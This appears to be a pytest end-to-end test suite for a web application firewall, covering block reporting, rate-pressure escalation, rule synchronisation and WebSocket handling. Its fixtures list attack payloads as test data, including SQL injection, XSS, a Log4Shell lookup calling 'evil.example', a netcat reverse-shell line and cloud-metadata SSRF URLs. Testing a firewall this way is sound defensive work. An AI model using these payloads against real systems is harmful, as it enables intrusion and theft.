"""The WAF in the request path of the built brivel-dashboard, seen from outside: refusals that never
reach the inner layers, block reports and pressure events received by the development coordinator,
the pressure detector's verdicts for a bursting client, rules published by the coordinator, a
WebSocket upgrade through the whole chain, and the service deciding every request of a corpus the
way the offline tester brivel-waf does.

Requests from the socket peer 127.0.0.1 are trusted internal requests, which the pressure detector
ignores; a client that must be counted connects from 127.0.0.2. Both are loopback peers, so their
X-Forwarded-For header names the client address the WAF reports."""
import base64
import http.client
import json
import os
import re
import socket
import subprocess
import threading
import time
from collections import OrderedDict
from pathlib import Path

import pytest

from flood import Flood, rss_kib
from support import BUILD, clean_env, read_head, wait_until, websocket_echo, websocket_key

WAF_TOOL = BUILD / "bin" / "brivel-waf"
BLOCKED = b"403 Forbidden - Request blocked by WAF\n"
PRESSURE_BLOCKED = b"403 Forbidden - Request blocked by WAF pressure controls\n"
THROTTLED = b"429 Too Many Requests - Request throttled by WAF pressure controls\n"
PLAIN = "text/plain; charset=utf-8"
BROWSER_UA = "Mozilla/5.0 (X11; Linux x86_64; E2E) Gecko/20100101 Firefox/121.0"
# Headers that only the inner layers add: a refusal of the WAF carries none of them.
INNER_LAYER_HEADERS = ("X-Request-Id", "X-Frame-Options", "Referrer-Policy")
REPORT_WAIT = 10.0


# -- the service and its coordinator ---------------------------------------------------------


class Stack:
    def __init__(self, coordinator, service, port, rules_file):
        self.coordinator = coordinator
        self.service = service
        self.port = port
        self.rules_file = rules_file

    def publish(self, rules):
        """Changes what the coordinator answers to the next rule synchronisation."""
        tmp = self.rules_file.with_suffix(".tmp")
        tmp.write_text(json.dumps(rules))
        os.replace(tmp, self.rules_file)

    def records(self, msg=None, prefix=None):
        with self.service._cv:
            records = list(self.service.records)
        return [r for r in records if (msg is None or r.get("msg") == msg)
                and (prefix is None or str(r.get("msg", "")).startswith(prefix))]

    def wait_records(self, count, msg=None, prefix=None, timeout=REPORT_WAIT):
        found = []

        def enough():
            found[:] = self.records(msg, prefix)
            return len(found) >= count

        wait_until(enough, timeout)
        return found

    def wait_reports(self, name, count, timeout=REPORT_WAIT):
        """The coordinator's record lines of `name` (raw bytes) once there are `count` of them."""
        lines = []

        def enough():
            lines[:] = self.coordinator.raw_records(name)
            return len(lines) >= count

        wait_until(enough, timeout)
        return lines


@pytest.fixture
def stack(tmp_path, start_dev_coordinator, start_dashboard):
    """Factory: stack(rules, coordinator_args, dashboard_args, synced) -> Stack, a dashboard in front
    of a development coordinator that publishes `rules` (a list in the coordinator's rule format)."""
    rules_files = []

    def start(rules=(), coordinator_args=(), dashboard_args=(), synced=True, env=None, skip=()):
        rules_file = tmp_path / f"rules-{len(rules_files)}.json"
        rules_files.append(rules_file)
        rules_file.write_text(json.dumps(list(rules)))
        coordinator = start_dev_coordinator("--quiet", "--rules-file", str(rules_file), *coordinator_args)
        service = start_dashboard(coordinator.url, *dashboard_args, env=env, skip=skip)
        if synced:
            service.wait_for("waf_remote_rules_synced")
        return Stack(coordinator, service, service.port, rules_file)

    return start


# -- a client whose every byte is chosen by the test ------------------------------------------


class Answer:
    def __init__(self, status, headers, body):
        self.status, self.headers, self.body = status, headers, body

    def header(self, name):
        for key, value in self.headers:
            if key.lower() == name.lower():
                return value
        return None

    def __repr__(self):
        return f"Answer({self.status}, {self.body[:120]!r})"


def connect(port, source="127.0.0.1"):
    return http.client.HTTPConnection("127.0.0.1", port, timeout=10, source_address=(source, 0))


def send(conn, method, target, headers=(), body=b""):
    """One request on `conn` with exactly these headers (plus Host and, for a body, Content-Length)."""
    conn.putrequest(method, target, skip_host=True, skip_accept_encoding=True)
    names = {name.lower() for name, _ in headers}
    if "host" not in names:
        conn.putheader("Host", f"127.0.0.1:{conn.port}")
    for name, value in headers:
        conn.putheader(name, value)
    if body and "content-length" not in names:
        conn.putheader("Content-Length", str(len(body)))
    conn.endheaders(body or None)
    resp = conn.getresponse()
    return Answer(resp.status, resp.getheaders(), resp.read())


def request(port, method, target, headers=(), body=b"", source="127.0.0.1"):
    conn = connect(port, source)
    try:
        return send(conn, method, target, headers, body)
    finally:
        conn.close()


def security_fields(msg):
    """The key=value pairs of a security event line (values here never hold spaces)."""
    return dict(part.split("=", 1) for part in msg.split(" ")[1:] if "=" in part)


def ordered(line):
    return json.loads(line, object_pairs_hook=OrderedDict)


# -- refusals ---------------------------------------------------------------------------------

# (where the attack sits, method, target, extra headers, body, (rule name, category, severity))
ATTACKS = [
    ("query", "GET", "/v1/peers?id=1%20UNION%20SELECT%20password%20FROM%20users", [], b"", ("SQLi-UNION", "sqli", "9")),
    ("json body", "POST", "/v1/echo", [("Content-Type", "application/json")],
     b'{"note":{"text":"<script>alert(1)</script>"}}', ("XSS-Script", "xss", "8")),
    ("form body", "POST", "/v1/echo", [("Content-Type", "application/x-www-form-urlencoded")],
     b"name=report&file=..%2F..%2F..%2Fetc%2Fpasswd", ("LFI-Traversal", "lfi", "8")),
    ("header", "GET", "/v1/echo", [("Referer", "${jndi:ldap://evil.example/a}")], b"", ("RCE-Log4Shell", "rce", "10")),
    ("console page", "GET", "/peers?next=%3Cscript%3Ealert(1)%3C/script%3E", [("Accept", "text/html")], b"",
     ("XSS-Script", "xss", "8")),
]


def test_attacks_are_refused_before_the_inner_layers(stack):
    s = stack()
    for where, method, target, headers, body, _ in ATTACKS:
        answer = request(s.port, method, target, [("User-Agent", BROWSER_UA), *headers], body)
        assert (answer.status, answer.body) == (403, BLOCKED), where
        assert answer.header("Content-Type") == PLAIN, where
        assert answer.header("X-Content-Type-Options") == "nosniff", where
        for name in INNER_LAYER_HEADERS:
            assert answer.header(name) is None, (where, name)

    benign = request(s.port, "POST", "/v1/echo?q=hello%20world", [("User-Agent", BROWSER_UA),
                     ("Content-Type", "application/json")], b'{"note":"a perfectly ordinary note"}')
    assert benign.status == 200 and json.loads(benign.body)["body_length"] == 36
    assert benign.header("X-Frame-Options") == "DENY" and re.fullmatch(r"[0-9a-f]{32}", benign.header("X-Request-Id"))

    logged = s.wait_records(1, "http_request")
    assert [(r["method"], r["path"]) for r in logged] == [("POST", "/v1/echo")]
    events = s.records(prefix="security_event event=waf_block ip=")
    assert len(events) == len(ATTACKS)
    for event, (where, method, target, _, _, (rule, category, severity)) in zip(events, ATTACKS):
        assert event["level"] == "warn"
        assert security_fields(event["msg"]) == {
            "event": "waf_block", "ip": "127.0.0.1", "rule": rule, "category": category, "severity": severity,
            "action": "block", "path": target.split("?")[0], "method": method, "host_ban": "false",
            "component": "waf"}, where
        assert event["msg"].endswith(" component=waf")


def test_blocks_are_reported_once_per_client_address_per_interval(stack):
    token = "e2e-report-token"
    s = stack(coordinator_args=("--api-token", token), dashboard_args=("--api-token", token))
    first = [("User-Agent", BROWSER_UA), ("X-Forwarded-For", "198.51.100.7, 10.0.0.1"),
             ("X-Brivel-ASN", "64500"), ("X-Brivel-ISP", " Example Net "), ("X-Brivel-Country", "de")]
    assert request(s.port, "GET", ATTACKS[0][2], first).body == BLOCKED
    # Another rule for the same address inside the interval: refused, not reported.
    assert request(s.port, "POST", "/v1/echo", [*first, ("Content-Type", "application/json")], ATTACKS[1][4]).body == BLOCKED
    # Another address: reported on its own. A scanner's block asks the coordinator for a host ban.
    assert request(s.port, "GET", "/.env", [("X-Forwarded-For", "198.51.100.8")]).body == BLOCKED

    lines = s.wait_reports("blocks.jsonl", 2)
    time.sleep(1.0)  # a late third report would show up here
    lines = s.coordinator.raw_records("blocks.jsonl")
    reports = sorted((ordered(line) for line in lines), key=lambda r: r["client_ip"])
    assert [list(r.items()) for r in reports] == [
        [("rule_id", "brivel.sqli.union_select"), ("client_ip", "198.51.100.7"), ("asn", 64500),
         ("isp", "Example Net"), ("country", "DE"), ("request_uri", "/v1/peers"), ("request_method", "GET"),
         ("user_agent", BROWSER_UA), ("matched_pattern", "SQLi-UNION"), ("firewall_ban_reason", "waf_block")],
        [("rule_id", "brivel.scanner.paths"), ("client_ip", "198.51.100.8"), ("request_uri", "/.env"),
         ("request_method", "GET"), ("matched_pattern", "Scanner-Paths"), ("escalate_to_firewall", True),
         ("firewall_ban_reason", "waf_scanner")],
    ]
    posts = [r for r in s.coordinator.records("requests.jsonl") if r["path"] == "/v1/waf/blocks/ingest"]
    assert len(posts) == 2
    for post in posts:
        assert (post["method"], post["status"], post["bearer"]) == ("POST", 202, "valid")
        assert ["Content-Type", "application/json"] in post["headers"]


# -- calls forwarded to the coordinator --------------------------------------------------------

SQLI_QUERY = "q=1%20UNION%20SELECT%20password%20FROM%20users"
# Shapes that the suffix and git-transport passes would let through; every one is a coordinator
# call whose last path segment the client controls.
FORWARDED_SHAPES = [
    ("GET", f"/v1/peers.js?{SQLI_QUERY}", [], b""),
    ("GET", f"/v1/peers/n1.MAP?{SQLI_QUERY}", [], b""),
    ("GET", f"/v1/x.git/info/refs?service=git-upload-pack&{SQLI_QUERY}", [], b""),
    ("POST", "/v1/peers.js", [("Content-Type", "application/json")], b'{"name":"<script>alert(1)</script>"}'),
    ("POST", f"/v1/x.git/git-upload-pack?{SQLI_QUERY}", [("Content-Type", "application/x-git-upload-pack-request")],
     b"0000"),
]
DIST = Path(__file__).resolve().parents[2] / "src" / "dashboard" / "ui" / "dist"


def test_forwarded_calls_never_pass_on_how_their_path_ends(stack):
    s = stack()
    for i, (method, target, headers, body) in enumerate(FORWARDED_SHAPES):
        client = f"198.51.100.{20 + i}"  # each its own address, so that each block is reported
        answer = request(s.port, method, target, [("User-Agent", BROWSER_UA), ("Cookie", "theme=dark"),
                                                  ("X-Forwarded-For", client), *headers], body, source="127.0.0.2")
        assert (answer.status, answer.body, answer.header("Content-Type")) == (403, BLOCKED, PLAIN), target

    lines = s.wait_reports("blocks.jsonl", len(FORWARDED_SHAPES))
    reports = {r["client_ip"]: r for r in map(ordered, lines)}
    assert {ip: r["request_uri"] for ip, r in reports.items()} == {
        f"198.51.100.{20 + i}": target.split("?")[0] for i, (_, target, _, _) in enumerate(FORWARDED_SHAPES)}
    # The service's records are read from its output as they come: wait for the last block's.
    assert len(s.wait_records(len(FORWARDED_SHAPES), prefix="security_event event=waf_block ")) == len(FORWARDED_SHAPES)

    # A console asset with an attack in its query is still served from the file tree, and
    # nothing of it (nor of the refused calls) reaches the coordinator.
    asset = next(DIST.glob("assets/*.js"))
    answer = request(s.port, "GET", f"/assets/{asset.name}?x=%3Cscript%3Ealert(1)%3C/script%3E",
                     [("User-Agent", BROWSER_UA), ("Cookie", "theme=dark"), ("X-Forwarded-For", "198.51.100.40")],
                     source="127.0.0.2")
    assert (answer.status, answer.body) == (200, asset.read_bytes())
    seen = [r["path"] for r in s.coordinator.records("requests.jsonl") if not r["path"].startswith("/v1/waf/")]
    assert seen == [], seen


# -- the pressure detector --------------------------------------------------------------------


def pressure_score(signals):
    """The detector's score and verdict for a signal map, as the service is meant to compute them."""
    score = 0
    for name, above, points in [("ip_10s", 80, 2), ("ip_60s", 400, 2), ("ip_path_10s", 40, 2),
                                ("path_10s", 250, 1), ("subnet_10s", 180, 1), ("ua_path_10s", 120, 2),
                                ("no_cookie_path_10s", 80, 1)]:
        if signals.get(name, 0) > above:
            score += points
    if signals["ip_10s"] > 160 or score >= 7:
        return score, "block"
    return score, "throttle" if score >= 6 else "challenge" if score >= 3 else "allow"


def pressure_kind(a):
    """Which pressure verdict an answer to a probe shows."""
    if a.status == 200 and a.body == b"ok":
        return "allow"
    if a.status == 403 and a.header("Content-Type") == "text/html; charset=utf-8" and b"challenge-form" in a.body:
        return "challenge"
    if (a.status, a.body, a.header("Retry-After")) == (429, THROTTLED, "15"):
        return "throttle"
    if (a.status, a.body, a.header("Content-Type")) == (403, PRESSURE_BLOCKED, PLAIN):
        return "block"
    return repr(a)


def burst(port, client, path="/healthz", ua="Mozilla/5.0 (X11; Linux x86_64) BurstTester/1.0", limit=400):
    """Probes of one client from the gateway (127.0.0.2), one after another, until it is blocked."""
    headers = [("User-Agent", ua), ("Accept", "text/html"), ("Cookie", "theme=dark"), ("X-Forwarded-For", client)]
    conn = connect(port, source="127.0.0.2")
    answers = []
    try:
        while len(answers) < limit:
            answers.append(send(conn, "GET", path, headers))
            if answers[-1].body == PRESSURE_BLOCKED:
                break
    finally:
        conn.close()
    return answers


def phases(kinds):
    return [k for i, k in enumerate(kinds) if i == 0 or kinds[i - 1] != k]


def test_a_bursting_client_is_challenged_then_throttled_then_blocked(stack):
    s = stack()
    client = "203.0.113.50"
    ua = "Mozilla/5.0 (X11; Linux x86_64) BurstTester/1.0"  # reported as received, capitals and all
    answers = burst(s.port, client, ua=ua)

    kinds = [pressure_kind(a) for a in answers]
    assert phases(kinds) == ["allow", "challenge", "throttle", "block"], phases(kinds)
    # Each phase begins where its signal first crosses its threshold, wherever the window stands.
    assert kinds.index("challenge") >= 80 and kinds.index("throttle") >= 120 and len(kinds) >= 161
    challenge_page = answers[kinds.index("challenge")]
    assert challenge_page.header("Cache-Control") == "no-store, max-age=0"
    assert b"Request behavior looks automated or anomalous." in challenge_page.body

    refused = len(kinds) - kinds.index("challenge")
    lines = s.wait_reports("pressure.jsonl", refused)
    events = sorted((ordered(line) for line in lines), key=lambda e: (e["signals"]["ip_10s"], e["timestamp"]))
    assert len(events) == refused
    for event in events:
        assert list(event) == ["timestamp", "action", "status", "client_ip", "subnet", "path", "method",
                               "user_agent", "score", "reason", "signals"]
        assert re.fullmatch(r"\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d(\.\d*[1-9])?Z", event["timestamp"])
        assert (event["client_ip"], event["subnet"], event["path"], event["method"], event["user_agent"]) == (
            client, "203.0.113.0/24", "/healthz", "GET", ua)
        assert list(event["signals"]) == sorted(event["signals"]) and "no_cookie_path_10s" not in event["signals"]
        assert (event["score"], event["action"]) == pressure_score(event["signals"]), event
        assert event["status"] == {"challenge": 401, "throttle": 429, "block": 403}[event["action"]]
    first = events[0]
    assert (first["action"], first["signals"]["ip_10s"], first["signals"]["ip_path_10s"]) == ("challenge", 81, 81)
    assert first["reason"] == "ip burst 81/10s, same ip/path 81/10s"
    assert [e["action"] for e in events] == [k for k in kinds if k != "allow"]

    block = ordered(s.wait_reports("blocks.jsonl", 1)[0])
    assert list(block.items()) == [
        ("client_ip", client), ("request_uri", "/healthz"), ("request_method", "GET"), ("user_agent", ua),
        ("matched_pattern", "Abuse-Pressure-Block"), ("escalate_to_firewall", True),
        ("firewall_ban_reason", "waf_abuse_pressure")]

    line = "security_event event={} ip=203.0.113.50 "
    # The block's record is the burst's last: once it is read, so are the ones before it.
    blocks = s.wait_records(1, prefix=line.format("waf_pressure_block"))
    assert len(blocks) == 1 and security_fields(blocks[0]["msg"])["host_ban"] == "true"
    assert len(s.records(prefix=line.format("waf_pressure_challenge"))) == kinds.count("challenge")
    assert len(s.records(prefix=line.format("waf_pressure_signal"))) >= refused
    # The burst's refusals never reached the inner layers.
    assert len(s.records("http_request")) == kinds.index("challenge")


def test_a_distributed_flood_stays_within_the_client_bound(stack):
    # 250,000 clients (half IPv6, each in its own /64) against room for 50,000: the detectors'
    # memory stays within the bound's cost, probes are answered promptly throughout, and a client
    # that bursts in the middle of the flood still goes through every verdict.
    # The flood's own request records are dropped unparsed: the test reads only the WAF's.
    s = stack(env={"BRIVEL_WAF_MAX_CLIENTS": 50000}, skip=('"msg":"http_request"',))
    pid = s.service.proc.pid
    warm = Flood(s.port, total=20000, addresses=20000, ipv6_share=0.5).start()  # threads, buffers, arenas
    warm.join(60)
    assert warm.done == 20000 and not warm.errors and not warm.unexpected
    time.sleep(0.5)
    base = rss_kib(pid)

    flood = Flood(s.port, total=250_000, addresses=250_000, ipv6_share=0.5, deadline=240).start()
    peak, slowest, bursts = base, 0.0, []

    def burster():
        while flood.alive() and flood.done < 80_000:
            time.sleep(0.05)
        bursts.extend(burst(s.port, "203.0.113.50", path="/readyz"))

    helper = threading.Thread(target=burster, daemon=True)
    helper.start()
    while flood.alive():
        started = time.monotonic()
        assert request(s.port, "GET", "/healthz").status == 200  # from 127.0.0.1: trusted, never counted
        slowest = max(slowest, time.monotonic() - started)
        peak = max(peak, rss_kib(pid))
        time.sleep(0.1)
    helper.join(60)
    peak = max(peak, rss_kib(pid))

    assert not flood.errors and not flood.unexpected, (flood.errors, flood.unexpected)
    assert flood.done == 250_000
    assert slowest < 1.0, slowest
    assert phases([pressure_kind(a) for a in bursts]) == ["allow", "challenge", "throttle", "block"]
    # 250,000 live clients cost about 120 MiB unbounded; 50,000 about a fifth of that.
    assert (peak - base) / 1024 < 48, (base, peak)
    evicted = s.wait_records(1, "waf_client_state_evicted")
    assert evicted and evicted[0]["level"] == "warn" and evicted[0]["max_clients"] == 50000
    assert evicted[0]["evicted"] > 0 and evicted[0]["evicted_total"] >= evicted[0]["evicted"]


# -- rules published by the coordinator -------------------------------------------------------

CANARY_RULE = {"id": "ops.block.canary", "name": "Canary", "description": "blocks the canary marker",
               "pattern": "canary-[0-9]+", "category": "custom", "severity": 5, "action": "block",
               "priority": 10, "mode": "enforce", "fields": ["query"], "enabled": True}


def test_published_rules_take_effect_at_the_next_synchronisation(stack):
    s = stack(rules=[])
    msgs = [r["msg"] for r in s.records()]
    assert msgs.index("waf_enabled") < msgs.index("http_listening")
    enabled = s.records("waf_enabled")[0]
    assert enabled["level"] == "info"
    assert {k: enabled[k] for k in ("status", "surface", "logging", "rule_sync", "sync_interval")} == {
        "status": "active", "surface": "dashboard_loopback", "logging": "coordinator_ingest",
        "rule_sync": "coordinator_poll", "sync_interval": "30s"}
    synced = s.records("waf_remote_rules_synced")
    assert [(r["managed_rule_count"], r["active_rule_count"], r["baseline_rule_count"]) for r in synced] == [(0, 101, 101)]

    canary = "/v1/echo?q=canary-42"
    assert request(s.port, "GET", canary).status == 200
    s.publish([CANARY_RULE,
               {**CANARY_RULE, "id": "ops.broken", "name": "Broken", "pattern": "(unclosed"},
               {**CANARY_RULE, "id": "ops.draft", "name": "Draft", "mode": " Draft "}])
    # The next run comes one interval after the first.
    synced = s.wait_records(2, "waf_remote_rules_synced", timeout=40)
    assert [(r["managed_rule_count"], r["active_rule_count"], r["baseline_rule_count"]) for r in synced] == [
        (0, 101, 101), (1, 102, 101)]
    failed = s.records("waf_remote_rule_compile_failed")
    assert [(r["level"], r["rule_id"], r["name"]) for r in failed] == [("warn", "ops.broken", "Broken")]

    assert request(s.port, "GET", canary).body == BLOCKED
    assert request(s.port, "GET", "/v1/echo?q=canary").status == 200
    event = s.records(prefix="security_event event=waf_block ")[-1]
    assert security_fields(event["msg"])["rule"] == "Canary"


def test_a_coordinator_refusing_the_token_leaves_the_baseline(stack):
    s = stack(coordinator_args=("--api-token", "the-right-token"), dashboard_args=("--api-token", "a-wrong-token"),
              synced=False)
    failure = s.service.wait_for("waf_remote_sync_failed")
    assert (failure["level"], failure["error"]) == ("warn", "unexpected status: 401 Unauthorized")
    assert not s.records("waf_remote_rules_synced")
    assert request(s.port, "GET", ATTACKS[0][2]).body == BLOCKED


# -- the browser challenge from a rule, without a browser ---------------------------------------


def test_a_challenge_rule_answers_pages_and_refuses_what_cannot_solve_it(stack):
    rule = {**CANARY_RULE, "id": "ops.challenge", "name": "Challenge marker", "pattern": "(?:^|&)verify=me",
            "action": " Challenge "}
    s = stack(rules=[rule])
    page = request(s.port, "GET", "/peers?verify=me", [("User-Agent", BROWSER_UA), ("Accept", "text/html")])
    assert page.status == 403 and page.header("Content-Type") == "text/html; charset=utf-8"
    assert b"A WAF rule requires additional client verification before continuing." in page.body
    assert page.header("X-Request-Id") is None
    api = request(s.port, "GET", "/v1/echo?verify=me", [("User-Agent", BROWSER_UA), ("Accept", "text/html")])
    assert (api.status, api.body) == (
        403, b"403 Forbidden - Challenge required but this request cannot complete browser verification\n")
    assert request(s.port, "GET", "/peers?verify=you", [("User-Agent", BROWSER_UA)]).status == 200
    assert not s.coordinator.raw_records("blocks.jsonl")


# -- WebSocket -------------------------------------------------------------------------------


def upgrade(port, key):
    sock = socket.create_connection(("127.0.0.1", port), timeout=10)
    sock.sendall((f"GET /v1/ws HTTP/1.1\r\nHost: 127.0.0.1:{port}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
                  f"Sec-WebSocket-Key: {key}\r\nSec-WebSocket-Version: 13\r\n\r\n").encode())
    return sock, read_head(sock)


def test_websocket_echo_through_the_chain_and_a_malformed_key_is_refused(stack):
    s = stack()
    sock, head = upgrade(s.port, websocket_key())
    with sock:
        assert head.startswith(b"HTTP/1.1 101"), head
        payload = b"hello through the waf"
        frame = websocket_echo(sock, head, payload)
        assert frame[0] == 0x81 and frame[2:2 + len(payload)] == payload

    sock, head = upgrade(s.port, "c2hvcnQ=")
    with sock:
        status_line, rest = head.split(b"\r\n", 1)
        assert status_line == b"HTTP/1.1 403 Forbidden"
        body = rest.split(b"\r\n\r\n", 1)[1]
        while len(body) < len(BLOCKED):
            chunk = sock.recv(4096)
            if not chunk:
                break
            body += chunk
        assert body == BLOCKED
    event = s.wait_records(1, prefix="security_event event=waf_block ")[0]
    assert security_fields(event["msg"])["rule"] == "WebSocket-Upgrade-Smuggling"
    # The coordinator records a WebSocket exchange when it ends, which may take a moment.
    def upgrades():
        return [r for r in s.coordinator.records("requests.jsonl") if r["path"] == "/v1/ws"]
    wait_until(upgrades, REPORT_WAIT)
    time.sleep(0.5)  # a second record, had the refused upgrade been forwarded, would be here by now
    assert len(upgrades()) == 1  # the refused upgrade never reached the coordinator


# -- the service decides as the offline tester does -------------------------------------------

# Payloads of the rule families, each placed in the query, the path, a JSON body, a form body and a
# header; ordinary values in the same places; and the coordinator's own rules.
CORPUS_PAYLOADS = [
    "1 UNION SELECT password FROM users", "' OR 1=1 --", "'; DROP TABLE users", "SLEEP(5)",
    "information_schema.tables", "<script>alert(1)</script>", "<img src=x onerror=alert(1)>", "javascript:alert(1)",
    "<svg onload=alert(1)>", "../../../etc/passwd", "..\\..\\windows\\win.ini", "; cat /etc/passwd", "`id`",
    "$(whoami)", "| nc -e /bin/sh 1.2.3.4", "http://169.254.169.254/latest/meta-data/", "http://127.0.0.1:8080/admin",
    "http://metadata.google.internal/", "2130706433", "${jndi:ldap://evil/a}", "{{config.__class__}}",
    "<!ENTITY xxe SYSTEM \"file:///etc/passwd\">", "php://filter/convert.base64-encode/resource=index.php",
    "O:8:\"stdClass\":1:{}", "() { :; }; /bin/bash -c id", "{\"__proto__\":{\"x\":1}}", "*)(uid=*",
    "<esi:include src=x>", "abc.oastify.com", "eyJhbGciOiJub25lIn0", "Bearer null", "%{(#_memberAccess)}",
    "!!python/object/apply:os.system", "__schema{types{name}}", "cmd.exe /c whoami", "ops-marker-7",
]
CORPUS_BENIGN = ["hello", "42", "o'brien", "100% sure", "user@example.com", "https://example.com/page",
                 "caf\u00e9", "a b c", "2024-01-01T00:00:00Z", "plus+sign"]
CORPUS_PATHS = ["/v1/echo", "/console/settings", "/v1/projects/p1"]
CORPUS_HEADERS = ["Referer", "User-Agent", "X-Forwarded-Host", "Authorization", "Origin", "X-Custom"]
CORPUS_RULES = [
    {**CANARY_RULE, "id": "ops.pattern", "name": "Ops marker", "pattern": "ops-marker-[0-9]", "fields": []},
    {"id": "ops.definition", "name": "Ops header", "category": "custom", "severity": 4, "action": "block",
     "priority": 5, "enabled": True, "definition_json": {"logic": "and", "conditions": [
         {"field": "header", "header_name": "X-Ops-Block", "operator": "eq", "value": "yes"}]}},
]
# The middleware lets these through on their path alone, before any rule runs, unless the path is
# a coordinator call (under /v1/).
STATIC_SUFFIXES = (".css", ".js", ".png", ".jpg", ".jpeg", ".gif", ".svg", ".ico", ".woff", ".woff2", ".ttf", ".eot", ".map")


def pct(text):
    return "".join(c if c.isascii() and (c.isalnum() or c in "-_.~") else
                   "".join(f"%{b:02X}" for b in c.encode()) for c in text)


def form(text):
    return pct(text).replace("%20", "+")


def corpus():
    """(method, target, headers, body) tuples, deterministic."""
    ua = [("User-Agent", BROWSER_UA), ("Accept", "text/html,application/json;q=0.9")]
    out = []
    for i, value in enumerate(CORPUS_PAYLOADS + CORPUS_BENIGN):
        path = CORPUS_PATHS[i % len(CORPUS_PATHS)]
        out.append(("GET", f"{path}?q={pct(value)}&page=2", ua, b""))
        out.append(("GET", f"{path}/{pct(value)}", ua, b""))
        out.append(("POST", path, [*ua, ("Content-Type", "application/json")],
                    json.dumps({"note": {"items": [value]}, "n": i}).encode()))
        out.append(("PUT", path, [*ua, ("Content-Type", "application/x-www-form-urlencoded")],
                    f"title=x&value={form(value)}".encode()))
        header_value = "".join(c for c in value if c.isascii() and (c >= " " or c == "\t"))
        name = CORPUS_HEADERS[i % len(CORPUS_HEADERS)]
        out.append(("GET", path, [*([h for h in ua if h[0] != name]), (name, header_value)], b""))
    out.append(("GET", "/v1/echo", [*ua, ("X-Ops-Block", "yes")], b""))
    out.append(("GET", "/v1/echo", [*ua, ("X-Ops-Block", "no")], b""))
    out.append(("GET", "/assets/app.js?q=1%20UNION%20SELECT%20password%20FROM%20users", ua, b""))
    out.append(("GET", "/favicon.ico?x=%3Cscript%3Ealert(1)%3C/script%3E", ua, b""))
    out.append(("GET", "/healthz?file=../../../etc/passwd", ua, b""))
    # Tools that announce themselves: bot signatures spare trusted clients and health checks.
    for agent in ("python-requests/2.31.0", "curl/8.4.0", "sqlmap/1.7.2#stable (https://sqlmap.org)"):
        for path in ("/v1/echo", "/healthz"):
            out.append(("GET", path, [("User-Agent", agent), ("Accept", "*/*")], b""))
    return out


def offline_verdicts(port, requests, rules_file, remote):
    lines = []
    for method, target, headers, body in requests:
        sent = [("Host", f"127.0.0.1:{port}"), *headers]
        if body:
            sent.append(("Content-Length", str(len(body))))
        lines.append(json.dumps({"method": method, "target": target, "headers": [list(h) for h in sent],
                                 "body_b64": base64.b64encode(body).decode(), "remote_addr": f"{remote}:40000"}))
    proc = subprocess.run([str(WAF_TOOL), "--rules", str(rules_file)], input=("\n".join(lines) + "\n").encode(),
                          capture_output=True, timeout=120, env=clean_env(), check=True)
    return [json.loads(line) for line in proc.stdout.decode().splitlines()]


MONITORING_PATHS = ("/livez", "/health", "/readyz", "/healthz", "/v1/auth/session", "/v1/auth/session-versions")


def expected_block(method, target, verdict, trusted):
    """Whether the service refuses a request that the offline engine judged as `verdict`: for a
    trusted client on 127.0.0.1, or for an outside client whose address the gateway on 127.0.0.2
    names in X-Forwarded-For."""
    path = target.split("?")[0]
    if path.lower().endswith(STATIC_SUFFIXES) and not path.lower().startswith("/v1/"):
        return False
    if not verdict["matched"] or verdict["action"].strip().lower() not in ("", "block"):
        return False
    # Bot signatures never refuse trusted internal requests, nor anyone's health checks.
    if verdict["category"] == "bot" and (trusted or path in MONITORING_PATHS):
        return False
    # Loopback clients may name internal hosts.
    return not trusted or verdict["rule_id"] not in ("brivel.auth.host_poisoning", "brivel.ssrf.internal_services")


@pytest.mark.parametrize("source", ["127.0.0.1", "127.0.0.2"])
def test_the_service_decides_a_corpus_as_the_offline_tester_does(stack, source):
    s = stack(rules=CORPUS_RULES)
    requests = corpus()
    trusted = source == "127.0.0.1"
    if not trusted:
        # Each request from its own outside address (and /24), with a cookie, so that the pressure
        # detector has no reason to step in: only the rules decide.
        requests = [(method, target, [*headers, ("Cookie", "theme=dark"), ("X-Forwarded-For", f"81.2.{i}.9")], body)
                    for i, (method, target, headers, body) in enumerate(requests)]
    verdicts = offline_verdicts(s.port, requests, s.rules_file, source)
    assert len(verdicts) == len(requests)
    mismatches = []
    blocked = 0
    for (method, target, headers, body), verdict in zip(requests, verdicts):
        answer = request(s.port, method, target, headers, body, source=source)
        refused = answer.status == 403 and answer.body == BLOCKED
        blocked += refused
        if refused != expected_block(method, target, verdict, trusted):
            mismatches.append((method, target, headers[-1], body[:80], verdict, answer))
    assert not mismatches, "\n".join(map(repr, mismatches))
    # The corpus is worth something only if both kinds of answer are well represented.
    assert 0.3 * len(requests) < blocked < 0.8 * len(requests), blocked
    rules_seen = {v["rule_id"] for v in verdicts if v["matched"]}
    assert {"ops.pattern", "ops.definition"} <= rules_seen and len(rules_seen) >= 25, sorted(rules_seen)
